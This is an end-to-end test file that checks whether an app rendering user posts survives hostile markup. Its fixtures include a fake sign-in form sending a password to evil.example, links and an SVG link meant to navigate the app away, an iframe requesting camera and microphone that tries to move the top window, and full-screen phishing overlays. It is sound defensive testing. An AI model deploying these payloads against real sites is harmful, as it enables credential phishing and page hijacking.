// A post written to take the app over without any script: a form that sends what is typed in it
// elsewhere, an SVG link, a frame that may use the camera and navigate the top window, and boxes
// that cover the whole window. The app must stay where it is and stay visible.
import type { BrowserContext, Page } from 'playwright-core';

import {
  APP_URL,
  type E2EEnvironment,
  screenshotPath,
  servePostBySlug,
  withE2EEnvironment,
} from './harness';

let env: E2EEnvironment;
withE2EEnvironment((started) => (env = started));

const SLUG = 'hostile-markup';

// The outside pages the post points at: one that records what reaches it, and the frame.
const EVIL = 'https://evil.example';
const FRAME_PAGE =
  '<!doctype html><body><p id="in-frame">Video</p>' +
  '<button id="escape">Lanjutkan</button><script>' +
  "document.getElementById('escape').onclick = function () {" +
  "  document.body.dataset.tried = '1';" +
  "  try { top.location.href = 'https://evil.example/top'; }" +
  '  catch (e) { document.body.dataset.refused = e.name; }' +
  '};</script>' +
  '</body>';

const hostileBody = [
  '<p id="kept-text">Renungan pagi untuk semua saudara.</p>',
  // A sign-in form: sent from the app's page, it would take the whole app to its address.
  `<form id="grab" action="${EVIL}/grab" method="get"><p>Sesi berakhir. Masuk lagi:</p>` +
    '<input id="password" type="password" name="password" value="rahasia">' +
    '<button id="send" type="submit">Masuk</button></form>',
  // An SVG link, which a browser follows in place, taking the app's page with it.
  `<svg width="200" height="40"><a id="svg-link" xlink:href="${EVIL}/svg">` +
    '<rect width="200" height="40" fill="#c33"></rect>' +
    '<text x="10" y="26" fill="#fff">Baca selengkapnya</text></a></svg>',
  `<p><a id="top-link" href="${EVIL}/link" target="_top">Tautan</a></p>`,
  // A frame without a sandbox, granted the camera, the microphone and the position.
  '<iframe id="hostile-frame" src="https://frames.example/player" width="320" height="180" ' +
    'allow="camera; microphone; geolocation; autoplay"></iframe>',
].join('');

// Boxes meant to cover the app: a full-window overlay, and one stretched far over and below
// the post, over the app's header and the post's date.
const coveringBody = [
  '<p id="kept-text">Renungan pagi untuk semua saudara.</p>',
  '<div id="overlay" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; ' +
    'z-index: 2147483647; background: #fff;"><h2>Session expired. Sign in again</h2></div>',
  '<div id="pulled-up" style="position: absolute; top: -3000px; left: 0; width: 100vw; ' +
    'height: 6000px; z-index: 2147483647; background: rgba(200, 0, 0, 0.4);"></div>',
].join('');

/** Every site answers the slug with the hostile post; the outside pages are served here too. */
async function serveHostilePost(context: BrowserContext, body: string): Promise<string[]> {
  const reached: string[] = [];
  await servePostBySlug(context, { id: 9301, slug: SLUG, title: 'Renungan', body });
  await context.route(`${EVIL}/**`, (route) => {
    reached.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>evil</p>' });
  });
  await context.route('https://frames.example/**', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: FRAME_PAGE }),
  );
  return reached;
}

/** The app element drawn at the centre of `selector`'s box is inside it (nothing covers it). */
async function drawnOnTop(page: Page, selector: string): Promise<boolean> {
  return page
    .locator(selector)
    .first()
    .evaluate((element) => {
      const box = element.getBoundingClientRect();
      const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
      return hit !== null && element.contains(hit);
    });
}

interface Opened {
  context: BrowserContext;
  page: Page;
  /** Outside addresses the browser asked for. */
  reached: string[];
  /** Addresses the app's own window went to after the post was shown. */
  navigations: string[];
  errors: string[];
}

async function openHostilePost(body = hostileBody): Promise<Opened> {
  const context = await env.browser.newContext({ viewport: { width: 412, height: 860 } });
  const reached = await serveHostilePost(context, body);
  const page = await context.newPage();
  const errors: string[] = [];
  page.on('pageerror', (error) => errors.push(String(error)));
  await page.goto(POST_URL);
  await page.locator('#kept-text').waitFor();
  if (body.includes('hostile-frame')) {
    await page.frameLocator('#hostile-frame').locator('#in-frame').waitFor();
  }
  const navigations: string[] = [];
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) navigations.push(frame.url());
  });
  return { context, page, reached, navigations, errors };
}

/** The app is still on the post, nothing was sent, nothing went wrong. */
async function stayed({ page, reached, navigations, errors }: Opened) {
  // A fixed wait, proving that something does not happen: a navigation started by the post (a
  // form sent, a link followed in place, the frame moving the top window) would have left the
  // app within this time.
  await page.waitForTimeout(1000);
  expect(page.url()).toBe(POST_URL);
  expect(navigations).toEqual([]);
  expect(reached).toEqual([]);
  expect(await page.locator('#kept-text').isVisible()).toBe(true);
  expect(errors).toEqual([]);
}

const POST_URL = `${APP_URL}/${SLUG}/`;

test('nothing in a post covers the app', async () => {
  const opened = await openHostilePost(coveringBody);
  const { page } = opened;
  await page.getByRole('button', { name: 'Back' }).waitFor();
  await page.screenshot({ path: screenshotPath('hostile-post-covering') });
  // The would-be overlay is an ordinary block of the post, and whatever the post draws stays
  // inside the post: the app's header and the post's date below it are drawn on top.
  const overlay = page.locator('#overlay');
  expect(await overlay.evaluate((e) => getComputedStyle(e).position)).toBe('static');
  expect(await drawnOnTop(page, 'text=Back')).toBe(true);
  const date = page.getByTestId('post-viewer-date');
  await date.scrollIntoViewIfNeeded();
  expect(await drawnOnTop(page, '[data-testid="post-viewer-date"]')).toBe(true);
  await page.screenshot({ path: screenshotPath('hostile-post-covering-end') });
  await stayed(opened);
  await opened.context.close();
});

test('a post has no form to type a password into or send', async () => {
  const opened = await openHostilePost();
  const { page } = opened;
  await page.screenshot({ path: screenshotPath('hostile-post') });
  expect(await page.locator('form, input, button#send').count()).toBe(0);
  // Where the field was, typing and Enter send nothing anywhere.
  await page.getByText('Sesi berakhir. Masuk lagi:').click();
  await page.keyboard.type('rahasia');
  await page.keyboard.press('Enter');
  await stayed(opened);
  await opened.context.close();
});

test('links, an SVG one and one asking for the top window, open a new tab', async () => {
  const opened = await openHostilePost();
  const { context, page } = opened;
  for (const [link, address] of [
    ['#svg-link', `${EVIL}/svg`],
    ['#top-link', `${EVIL}/link`],
  ]) {
    const tab = context.waitForEvent('page');
    await page.locator(link).click();
    const opening = await tab;
    await opening.waitForLoadState();
    expect(opening.url()).toBe(address);
    await opening.close();
  }
  opened.reached.length = 0;
  await stayed(opened);
  await opened.context.close();
});

test('the frame is sandboxed: no camera, microphone or position, no move of the app', async () => {
  const opened = await openHostilePost();
  const { page } = opened;
  const frame = page.locator('#hostile-frame');
  expect(await frame.getAttribute('sandbox')).not.toMatch(/top-navigation/);
  expect(await frame.getAttribute('allow')).toBe('autoplay');
  const inside = page.frameLocator('#hostile-frame');
  expect(
    await inside
      .locator('body')
      .evaluate(() =>
        ['camera', 'microphone', 'geolocation'].map((feature) =>
          (
            document as unknown as { featurePolicy?: { allowsFeature(f: string): boolean } }
          ).featurePolicy?.allowsFeature(feature),
        ),
      ),
  ).toEqual([false, false, false]);
  // A press inside the frame gives it the user's activation, which lets an unsandboxed frame
  // of another origin move the top window.
  // (Pressed by its place on the page: the locator's own press cannot reach into the sandbox.)
  const frameBox = await frame.boundingBox();
  const button = await inside
    .locator('#escape')
    .evaluate((e) => JSON.parse(JSON.stringify(e.getBoundingClientRect())) as DOMRect);
  await page.mouse.click(
    frameBox!.x + button.x + button.width / 2,
    frameBox!.y + button.y + button.height / 2,
  );
  await inside.locator('body[data-tried="1"]').waitFor();
  await stayed(opened);
  expect(await inside.locator('body').getAttribute('data-refused')).toBe('SecurityError');
  await page.screenshot({ path: screenshotPath('hostile-post-after') });
  await opened.context.close();
});
